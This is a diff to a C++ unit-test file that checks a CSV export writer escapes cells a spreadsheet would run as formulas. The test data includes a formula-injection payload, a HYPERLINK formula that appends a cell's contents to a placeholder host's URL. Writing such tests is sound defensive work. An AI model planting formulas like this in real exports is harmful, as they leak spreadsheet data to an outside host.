@@ -71,6 +71,42 @@ TEST(CsvWriter, QuotingAndSkippedRows) {
   EXPECT_FALSE(csv_row(all_bad[1], records::Zone()));
 }
 
+TEST(CsvWriter, GuardsCellsASpreadsheetWouldRunAsFormulas) {
+  struct Case {
+    const char* text;
+    const char* written;
+  } cases[] = {
+      // run as formulas when opened: a leading '
+      {"=HYPERLINK(\"http://x.test/?\"&A1)", "'=HYPERLINK(\"http://x.test/?\"&A1)"},
+      {"+7 999", "'+7 999"},
+      {"-5 min", "'-5 min"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tcmd", "'\tcmd"},
+      {"\rcmd", "'\rcmd"},
+      // already in the guarded form: one more ', so the import's one less gives it back
+      {"'=x", "''=x"},
+      {"''-1", "'''-1"},
+      // safe as they are
+      {"a=b", "a=b"},
+      {"'quoted", "'quoted"},
+      {" =x", " =x"},
+      {"", ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.text);
+    // Every text cell of the line: user, email, client, project, task, description and tags.
+    records::ReportRow r = row(*c.text ? c.text : "x", "2025-03-14T09:00:00Z", "2025-03-14T10:00:00Z");
+    r.user = r.email = r.client = r.project = r.description = c.text;
+    r.tags = {{c.text, std::nullopt}};
+    const std::string cell = csv_quote(c.written);
+    const std::string task = *c.text ? cell : csv_quote("x");
+    EXPECT_EQ(csv_row(r, records::Zone()).value(), cell + "," + cell + "," + cell + "," + cell + "," + task + "," +
+                                                       cell + ",\"No\",\"2025-03-14\",\"09:00:00\",\"2025-03-14\","
+                                                       "\"10:00:00\",\"01:00:00\"," + cell);
+    EXPECT_EQ(without_formula_guard(c.written), c.text);
+  }
+}
+
 // Entries of one user exported by a viewer signed in from Moscow (UTC+3):
 // quotes, commas and line breaks inside cells, Cyrillic, tags, billable and
 // non-billable rows, and two rows the writer must leave out.
